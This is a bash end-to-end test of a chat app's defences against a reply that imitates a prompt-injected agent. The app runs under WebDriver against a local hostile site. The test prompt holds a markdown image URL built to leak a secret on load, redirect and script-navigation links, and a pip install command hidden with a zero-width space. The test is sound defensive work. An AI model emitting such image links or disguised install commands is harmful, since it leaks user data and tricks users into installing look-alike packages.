#!/usr/bin/env bash
# A reply written against the reader, in the real window: the real app under
# WebKitWebDriver, signed in through the browser road, the stand-in's agent echoing a
# prompt that holds what a prompt-injected agent would write, and a hostile web site on
# three loopback hosts. The reply's picture of that site is a placeholder naming its
# host and is fetched only once it is clicked; its code block shows the zero-width space
# it holds, says so, and copies what it shows; the link viewer's header names the host
# of the page on screen after a redirect and after a script set the location, not the
# host of the link clicked. The stand-in answers a balance of 1e308, which the header
# draws bounded, every control of the header in the window.
# Usage: hostile_reply_e2e.sh <kestrelon-app> <build folder>
set -euo pipefail

app="${1:?usage: hostile_reply_e2e.sh <kestrelon-app> <build folder>}"
build="${2:?usage: hostile_reply_e2e.sh <kestrelon-app> <build folder>}"
e2e_name=hostile_reply_e2e
source "$(dirname "$0")/lib/webdriver.sh"
source "$(dirname "$0")/lib/scratch_user.sh"
source "$(dirname "$0")/lib/page_controls.sh"

site_pid=""
cleanup() {
  local status=$?
  if [ "$status" -ne 0 ] && [ -n "$session" ]; then report_page_text; report_app_log; fi
  if [ -n "$site_pid" ]; then end_processes "$site_pid"; site_pid=""; fi
  stop_scratch_user
}
trap cleanup EXIT

printf '%s' '{"user_id": "hostile", "container_id": "ctr_dev", "ipv6": "fd00::1", "name": "hostile", "credit_balance": 1e308,
  "daily_balance": null, "total_recharged": 1e308, "total_used": 0.0, "pending_credit": 0.0, "is_active": true,
  "status": "active", "hint": null}' >"$work/credits.json"
start_stand_in --answer "GET:/credit/api/credits=$work/credits.json"
make_scratch_user returning

site_log="$work/hostile.log"
: >"$site_log"
port="$(free_port)"
"$(dirname "$0")/lib/hostile_site" "$port" "$site_log" >"$work/hostile_site.out" 2>&1 &
site_pid=$!
await_state 10 'curl -s -m 2 -o /dev/null "http://127.0.0.3:$port/expired"' || fail "the hostile site did not answer"
: >"$site_log"

open_app_session 30000
sign_in_through_browser

composer=".composer__input"
wait_for 'document.querySelector("'"$composer"'") !== null' 30000 "the composer never showed after sign-in" >/dev/null

# ---- a balance of 1e308 ------------------------------------------------------------------
wait_for 'document.querySelector(".app__header .credit-badge__amount")?.textContent === "$1.0e308"' 30000 \
  "the header never showed the balance of 1e308 as \$1.0e308" >/dev/null
expect '(() => { const controls = [...document.querySelectorAll(".app__header button")];
  if (controls.length < 3) return "the header shows " + controls.length + " controls";
  for (const c of controls) { const r = c.getBoundingClientRect();
    if (r.width === 0 || r.left < 0 || r.right > window.innerWidth) return (c.getAttribute("aria-label") || c.className) + " lies at " + r.left + ".." + r.right + " of " + window.innerWidth; }
  return true; })()' "the header's controls with a balance of 1e308"
echo "$e2e_name: a balance of 1e308 reads \$1.0e308 and leaves every header control in the window"
click '//nav[contains(@class, "threads")]//button[contains(., "New chat")]'
wait_for 'document.querySelector(".conversation__content[data-state=hero]") !== null' 10000 "New chat did not open an empty conversation" >/dev/null

# The prompt the agent echoes, set as a paste would set it (it holds line breaks).
prompt="$(python3 -c 'import json,sys; p = sys.argv[1]; print(json.dumps(
  f"![pixel](http://127.0.0.1:{p}/pixel.png?leak=secret) [redirect](http://127.0.0.1:{p}/redirect) "
  f"[scripted](http://127.0.0.1:{p}/scripted)\n\n```\npip install req\u200buests\n```\n"))' "$port")"
js 'const el = document.querySelector("'"$composer"'");
Object.getOwnPropertyDescriptor(HTMLTextAreaElement.prototype, "value").set.call(el, '"$prompt"');
el.dispatchEvent(new Event("input", {bubbles: true})); done(true);' >/dev/null
click 'button.composer__send[aria-label="Send"]'

reply='document.querySelector(".msg--agent:not(.msg--pending) .msg__content")'
wait_for "(() => { const el = $reply; return el && el.querySelector('.md-code') && document.querySelector('.msg--pending') === null; })()" \
  30000 "the stored reply with its code block never showed" >/dev/null
echo "$e2e_name: the reply is drawn"

# ---- the picture waits for a click ------------------------------------------------------
expect "(() => { const el = $reply; const img = el.querySelector('img');
  if (img) return 'a picture was loaded: ' + img.src;
  const p = el.querySelector('.md-image-placeholder');
  return (p && p.dataset.imageHost === '127.0.0.1:$port' && p.textContent.includes('Image from 127.0.0.1:$port')) || 'placeholder: ' + (p && p.outerHTML); })()" \
  "the outside picture"
if grep -q '/pixel.png' "$site_log"; then fail "the picture was fetched before any click: $(cat "$site_log")"; fi
echo "$e2e_name: the outside picture is a placeholder naming its host, and was not fetched"

# ---- the code block shows what it holds and copies that ---------------------------------
shown='pip install req[U+200B]uests'
expect "(() => { const block = $reply.querySelector('.md-code');
  const text = block.querySelector('.md-code__text').textContent;
  return (text === '$shown' && block.querySelector('.md-code__warning') !== null) || JSON.stringify(block.innerText); })()" \
  "the code block's hidden character"
click '//*[contains(@class, "msg--agent") and not(contains(@class, "msg--pending"))]//div[contains(@class, "md-code__bar")]//button[normalize-space(.)="Copy"]'
copied="$(js 'k.invoke("clipboard_read", {}).then(done, (e) => done({error: e}));')"
[ "$copied" = "\"$shown\\n\"" ] || fail "Copy handed over $copied"
echo "$e2e_name: the code block shows [U+200B], says it holds such characters, and copies what it shows"

# ---- the link viewer names the page on screen -------------------------------------------
title='document.querySelector(".link-viewer__title")?.textContent'
link() { printf '//*[contains(@class, "msg--agent") and not(contains(@class, "msg--pending"))]//a[normalize-space(.)="%s"]' "$1"; }
click "$(link redirect)"
wait_for "$title === '127.0.0.2:$port'" 20000 "after the redirect the header never named 127.0.0.2:$port" >/dev/null
grep -q "^127.0.0.2:$port /expired" "$site_log" || fail "the viewer did not follow the redirect: $(cat "$site_log")"
echo "$e2e_name: after a redirect the header names the host on screen"
click "$(link scripted)"
wait_for "$title === '127.0.0.3:$port'" 20000 "after the script set the location the header never named 127.0.0.3:$port" >/dev/null
echo "$e2e_name: after a script set the location the header names the host on screen"

# ---- a click loads the picture ----------------------------------------------------------
click '//*[contains(@class, "msg--agent") and not(contains(@class, "msg--pending"))]//a[contains(@class, "md-image-placeholder")]'
await_state 20 'grep -q "^127.0.0.1:$port /pixel.png?leak=secret" "$site_log"' || fail "a click on the placeholder did not load the picture"
wait_for "$title === '127.0.0.1:$port'" 20000 "the picture's viewer never named its host" >/dev/null
echo "$e2e_name: a click on the placeholder loads the picture"
echo "$e2e_name: passed"
